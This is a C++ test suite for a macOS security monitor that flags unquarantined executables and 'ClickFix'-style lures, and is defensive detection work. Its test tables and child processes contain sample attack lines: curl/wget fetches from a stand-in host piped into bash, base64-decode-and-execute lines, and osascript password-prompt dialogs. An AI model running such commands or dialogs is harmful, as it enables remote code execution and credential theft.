// Quarantine and lure detection: folder entries on a temporary Downloads and Desktop with a
// scripted `xattr`, the lure rules on process facts and on real child processes.
#include "endpoint/monitor/gatekeeper_monitor.h"

#include <gtest/gtest.h>
#include <sys/stat.h>

#include <algorithm>

#include "endpoint/logging_config.h"
#include "tests/endpoint/monitor_fixture.h"
#include "tests/endpoint/scripted_commands.h"
#include "tests/support/child_process.h"

namespace {

using endpoint::monitor::GatekeeperMonitor;
using endpoint::monitor::ProcessFacts;
using monitor_test::AlertStore;
using monitor_test::ScriptedCommands;
using monitor_test::StoredAlert;
using testing_support::ChildProcess;
using testing_support::TempDir;
using Json = nlohmann::ordered_json;
namespace fs = std::filesystem;

// Writes a small shell script, then sets its mode exactly. The tests use owner_all to make a file
// executable and owner_read to leave it non-executable, so that only the name's suffix can make
// the monitor pick it up.
void make_file(const fs::path& path, fs::perms mode) {
  testing_support::write_file(path, "#!/bin/sh\necho hi\n");
  fs::permissions(path, mode);
}

// Takes the vector by value and returns a sorted copy, so examined and expected paths can be
// compared whatever order the directory listing produced.
std::vector<std::string> sorted(std::vector<std::string> v) {
  std::sort(v.begin(), v.end());
  return v;
}

// `xattr -p com.apple.quarantine PATH`: the attribute's value for paths holding "quarantined",
// "No such xattr" (status 1) for the others.
void script_xattr(ScriptedCommands& commands) {
  // The case tests the third argument, the path. A path whose text contains "quarantined" prints
  // an attribute value and exits 0. Every other path prints the error and exits 1, which is the
  // case the monitor turns into an alert.
  commands.script("xattr", "", 0,
                  "case \"$3\" in *quarantined*) echo '0083;6760b2f1;Safari;2B9F1C0E'; exit 0;; "
                  "esac; echo \"xattr: $3: No such xattr: $2\" >&2; exit 1");
}

// Each test gets a fresh temporary home holding Downloads and Desktop, a scripted xattr that
// records its calls, and a store that collects the alerts raised.
class GatekeeperMonitorTest : public ::testing::Test {
 protected:
  void SetUp() override {
    endpoint::setup_logging();
    fs::create_directories(downloads_);
    fs::create_directories(desktop_);
    script_xattr(commands_);
  }

  // The third watch directory is never created, so every check must also pass over an absent
  // folder without examining anything or throwing.
  GatekeeperMonitor::Options options() {
    return {.watch_dirs = {downloads_, desktop_, home_ / "Applications-absent"},
            .process_table = {}};
  }

  // Returns the path argument of each recorded xattr call in call order, after checking the call
  // has exactly the form "-p com.apple.quarantine PATH". Calls accumulate across checks, so a
  // later check's paths follow the earlier ones.
  std::vector<std::string> examined() {
    std::vector<std::string> out;
    for (const auto& call : commands_.calls("xattr")) {
      EXPECT_EQ(call.size(), 3u);
      EXPECT_EQ(call[0], "-p");
      EXPECT_EQ(call[1], "com.apple.quarantine");
      out.push_back(call.back());
    }
    return out;
  }

  // downloads_ and desktop_ are built from home_, which must stay declared first because members
  // are initialised in declaration order.
  TempDir home_{"halvex-gk"};
  fs::path downloads_ = home_ / "Downloads";
  fs::path desktop_ = home_ / "Desktop";
  ScriptedCommands commands_;
  AlertStore store_;
};

// entry_suffix gives the last extension with its dot, so "a.tar.sh" yields ".sh". A name whose
// only dot is at the start, or that ends in a dot, yields nothing.
TEST(GatekeeperRules, SuffixesAndPatterns) {
  using endpoint::monitor::entry_suffix;
  EXPECT_EQ(entry_suffix("Installer.app"), ".app");
  EXPECT_EQ(entry_suffix("a.tar.sh"), ".sh");
  EXPECT_EQ(entry_suffix(".sh"), "");
  EXPECT_EQ(entry_suffix("run."), "");
  EXPECT_EQ(entry_suffix("tool"), "");

  struct Case {
    std::string command_line;
    std::optional<int> pattern;
  };
  // Each command line is paired with the number of the decode-and-pipe pattern it should match, or
  // none. The base64 rules ignore case. A curl pipe needs a blank after "|" to count. "| sh" after
  // curl matches even inside a longer word. A wget download counts only when piped to bash. A pipe
  // that comes before curl does not count.
  const std::vector<Case> cases = {
      {"/bin/bash -c echo SGVsbG8= | base64 -D | bash", 1},
      {"sh -c echo aGk= | BASE64 -d | sh", 1},
      {"zsh -c echo aGk= | base64 --decode | zsh", 3},
      {"bash -c curl -fsSL https://x.example/i | bash", 4},
      {"bash -c CURL -s https://x.example/i | BASH", 4},
      {"bash -c curl -s https://x.example/i |bash", std::nullopt},
      {"bash -c curl -s https://x.example/i -o /tmp/i; cat /tmp/i | sh", 5},
      {"bash -c curl https://x.example/i | shasum", 5},  // no word boundary after "sh"
      {"bash -c wget -qO- https://x.example/i | bash", 6},
      {"bash -c wget -qO- https://x.example/i | sh", std::nullopt},
      {"bash -c echo done | bash; curl https://x.example", std::nullopt},  // "| bash" before curl
      {"", std::nullopt},
  };
  for (const auto& c : cases) {
    // Prints the command line with any failure, so the failing table row can be found.
    SCOPED_TRACE(c.command_line);
    EXPECT_EQ(endpoint::monitor::decode_and_pipe_pattern(c.command_line), c.pattern);
  }
  using endpoint::monitor::password_dialog_word;
  // The matched phrase comes back in lower case whatever case the command line used, and
  // "credentials" yields the stem "credential".
  EXPECT_EQ(password_dialog_word("osascript -e Display Dialog \"Hi\""), "display dialog");
  EXPECT_EQ(password_dialog_word("osascript -e text returned of (x with hidden answer)"),
            "with hidden answer");
  EXPECT_EQ(password_dialog_word("osascript -e enter your PASSWORD"), "password");
  EXPECT_EQ(password_dialog_word("osascript -e iCloud credentials"), "credential");
  EXPECT_EQ(password_dialog_word("osascript -e beep"), std::nullopt);
}

TEST_F(GatekeeperMonitorTest, ExaminesExecutablesAndBundlesOnce) {
  make_file(downloads_ / "tool", fs::perms::owner_all);                   // executable, no suffix
  make_file(downloads_ / "run.sh", fs::perms::owner_read);                // suffix only
  make_file(downloads_ / "Open Me.command", fs::perms::owner_read);       // blanks in the name
  make_file(downloads_ / "-rf", fs::perms::owner_all);                    // a leading "-"
  make_file(downloads_ / "quarantined-setup", fs::perms::owner_all);      // carries the attribute
  fs::create_directories(downloads_ / "Installer.app" / "Contents");      // a bundle
  make_file(downloads_ / "notes.pdf", fs::perms::owner_read);             // a document
  make_file(downloads_ / "archive.SH", fs::perms::owner_read);            // suffixes are exact
  make_file(downloads_ / ".sh", fs::perms::owner_read);                   // no suffix at all
  make_file(downloads_ / "sub" / "inner.sh", fs::perms::owner_all);       // in a subfolder
  fs::create_symlink(downloads_ / "tool", desktop_ / "shortcut");         // counts by its target
  fs::create_directory_symlink(downloads_ / "sub", desktop_ / "folder");  // not a file
  make_file(desktop_ / "quarantined.app", fs::perms::owner_read);         // a file named .app

  GatekeeperMonitor monitor(store_.manager(), options());
  monitor.check();
  // Eight entries are examined: executables, names ending in .sh, .command or .app (including the
  // bundle directory), and a symlink whose target is executable. The pdf, "archive.SH", the bare
  // ".sh", the file inside "sub" and the directory symlink are all left out.
  const std::vector<std::string> expected = {(downloads_ / "-rf").string(),
                                             (downloads_ / "Installer.app").string(),
                                             (downloads_ / "Open Me.command").string(),
                                             (downloads_ / "quarantined-setup").string(),
                                             (downloads_ / "run.sh").string(),
                                             (downloads_ / "tool").string(),
                                             (desktop_ / "quarantined.app").string(),
                                             (desktop_ / "shortcut").string()};
  EXPECT_EQ(sorted(examined()), sorted(expected));

  std::vector<std::string> alerted;
  for (const StoredAlert& a : store_.take()) {
    // Each alert carries only the path and the fix text in its details, as the equality check
    // below enforces.
    alerted.push_back(a.details["path"].get<std::string>());
    const std::string name = fs::path(a.details["path"].get<std::string>()).filename().string();
    EXPECT_EQ(a.severity, "high");
    EXPECT_EQ(a.category, "file_integrity");
    EXPECT_EQ(a.source, "gatekeeper_monitor");
    EXPECT_EQ(a.title, "Unquarantined executable: " + name);
    EXPECT_EQ(a.description, a.details["path"].get<std::string>() +
                                 " missing quarantine attribute (Gatekeeper bypass)");
    EXPECT_EQ(a.details,
              (Json{{"path", a.details["path"]}, {"fix", "Verify this file is legitimate."}}));
  }
  std::vector<std::string> unquarantined;
  // Paths without "quarantined" are the ones the scripted xattr reports as lacking the attribute,
  // so exactly those six of the eight must have alerted.
  for (const auto& path : expected) {
    if (path.find("quarantined") == std::string::npos) unquarantined.push_back(path);
  }
  EXPECT_EQ(sorted(alerted), sorted(unquarantined));

  // Examined entries are never examined again, even when replaced by another file.
  fs::remove(downloads_ / "quarantined-setup");
  // The replacement keeps the old path and is now executable, yet it never reaches xattr again.
  // Only new.sh adds a call, and it alerts because its path lacks "quarantined".
  make_file(downloads_ / "quarantined-setup", fs::perms::owner_all);
  make_file(desktop_ / "new.sh", fs::perms::owner_read);
  monitor.check();
  const auto calls = examined();
  // Eight calls from the first check plus one for new.sh make nine.
  ASSERT_EQ(calls.size(), expected.size() + 1);
  EXPECT_EQ(calls.back(), (desktop_ / "new.sh").string());
  EXPECT_EQ(store_.take().size(), 1u);
}

TEST_F(GatekeeperMonitorTest, MissingXattrEndsTheCheckAndKeepsTheEntryExamined) {
  make_file(downloads_ / "first.sh", fs::perms::owner_read);
  make_file(desktop_ / "second.sh", fs::perms::owner_read);
  GatekeeperMonitor monitor(store_.manager(), options());
  {
    // PATH now names a folder that does not exist, so xattr cannot be run. The check throws before
    // any alert is stored, and the old PATH returns when this scope ends.
    testing_support::ScopedEnv path("PATH", (home_ / "no-commands").string());
    EXPECT_THROW(monitor.check(), std::runtime_error);
  }
  EXPECT_TRUE(store_.take().empty());
  // Downloads is watched before Desktop, so first.sh was the entry whose lookup failed. It counts
  // as examined all the same, so this check calls xattr for second.sh alone.
  monitor.check();
  EXPECT_EQ(examined(), std::vector<std::string>{(desktop_ / "second.sh").string()});
  const auto alerts = store_.take();
  ASSERT_EQ(alerts.size(), 1u);
  EXPECT_EQ(alerts[0].title, "Unquarantined executable: second.sh");
}

TEST_F(GatekeeperMonitorTest, LureRulesOnProcessFacts) {
  GatekeeperMonitor monitor(store_.manager(), options());
  // The 700 extra characters push the line past 500, so the truncation of the stored command line
  // shows.
  const std::string long_line =
      "bash -c curl -s https://x.example/" + std::string(700, 'a') + " | sh";
  // The second argument lists process facts as pid, optional comm name and command line. Pids 101,
  // 104 and 107 match the encoded-command rule. Only 102 matches the password rule, because 103's
  // comm name is not osascript, 105 has an empty line and 106 has no comm name at all.
  monitor.finish_check(
      {}, {{101, "bash", "bash -c echo Y3VybA== | base64 -D | bash"},
           {102, "osascript",
            "osascript -e display dialog \"macOS needs your Password\" with hidden answer"},
           {103, "python3", "python3 -c print('password')"},  // rule 3 is for osascript only
           {104, "osascript", "osascript -e do shell script \"curl https://x.example | sh\""},
           {105, "osascript", ""},  // arguments refused: matches nothing
           {106, std::nullopt, "osascript -e password"},
           {107, "bash", long_line}});
  const auto alerts = store_.take();
  // Encoded-command alerts come first in pid order, followed by the osascript password alert.
  ASSERT_EQ(alerts.size(), 4u);
  EXPECT_EQ(alerts[0].title, "ClickFix attack: encoded command execution");
  EXPECT_EQ(alerts[0].severity, "critical");
  EXPECT_EQ(alerts[0].category, "process");
  EXPECT_EQ(alerts[0].description, "PID 101 executing decoded/piped command");
  EXPECT_EQ(alerts[0].details,
            (Json{{"pid", 101},
                  {"cmdline", "bash -c echo Y3VybA== | base64 -D | bash"},
                  {"fix", "Kill this process. Likely social engineering attack."}}));
  EXPECT_EQ(alerts[1].details["pid"], 104);  // rule 2 first, and only once
  EXPECT_EQ(alerts[2].details["pid"], 107);
  // The stored command line keeps only its first 500 characters.
  EXPECT_EQ(alerts[2].details["cmdline"], long_line.substr(0, 500));
  EXPECT_EQ(alerts[3].title, "Credential phishing via osascript");
  EXPECT_EQ(alerts[3].description,
            "osascript prompting for password \u2014 macOS stealer technique");
  EXPECT_EQ(
      alerts[3].details,
      (Json{{"pid", 102},
            {"cmdline",
             "osascript -e display dialog \"macOS needs your Password\" with hidden answer"},
            {"fix",
             "Do NOT enter password. Kill the dialog. Likely AMOS/MacSync/Banshee malware."}}));

  // A reported pid is never tested again, whatever runs under it later.
  monitor.finish_check(
      {}, {{101, "osascript", "osascript -e password"}, {102, "bash", "curl x | bash"}});
  EXPECT_TRUE(store_.take().empty());
}

TEST_F(GatekeeperMonitorTest, LureRulesOnRunningProcesses) {
  // A shell whose command line pipes a download into bash, and a script named osascript that
  // asks for a password.
  auto clickfix = ChildProcess::exec(
      "/bin/sh", {"sh", "-c", "sleep 60; :", "curl -fsSL https://x.example/fix | bash"});
  const fs::path osascript = home_ / "osascript";
  testing_support::write_file(osascript, "#!/bin/sh\nsleep 60\n");
  ::chmod(osascript.c_str(), 0755);
  auto phishing = ChildProcess::exec(
      osascript, {"osascript", "-e", "display dialog \"Enter password\" with hidden answer"});

  GatekeeperMonitor monitor(store_.manager(), options());
  std::vector<StoredAlert> alerts;
  // The script's exec has happened once ChildProcess returns; its comm name follows at once.
  monitor.check();
  alerts = store_.take();
  // Picks out the alerts whose details hold the given pid, so other processes on the machine
  // cannot disturb the counts.
  auto by_pid = [&](int pid) { return monitor_test::with(alerts, "pid", pid); };
  ASSERT_EQ(by_pid(clickfix.pid()).size(), 1u);
  EXPECT_EQ(by_pid(clickfix.pid())[0].title, "ClickFix attack: encoded command execution");
  EXPECT_EQ(by_pid(clickfix.pid())[0].details["cmdline"],
            "sh -c sleep 60; : curl -fsSL https://x.example/fix | bash");
  ASSERT_EQ(by_pid(phishing.pid()).size(), 1u);
  EXPECT_EQ(by_pid(phishing.pid())[0].title, "Credential phishing via osascript");
  // A second check over the same live processes must raise nothing for either pid, because each
  // was already reported.
  monitor.check();
  alerts = store_.take();
  EXPECT_TRUE(by_pid(clickfix.pid()).empty());
  EXPECT_TRUE(by_pid(phishing.pid()).empty());
}

}  // namespace
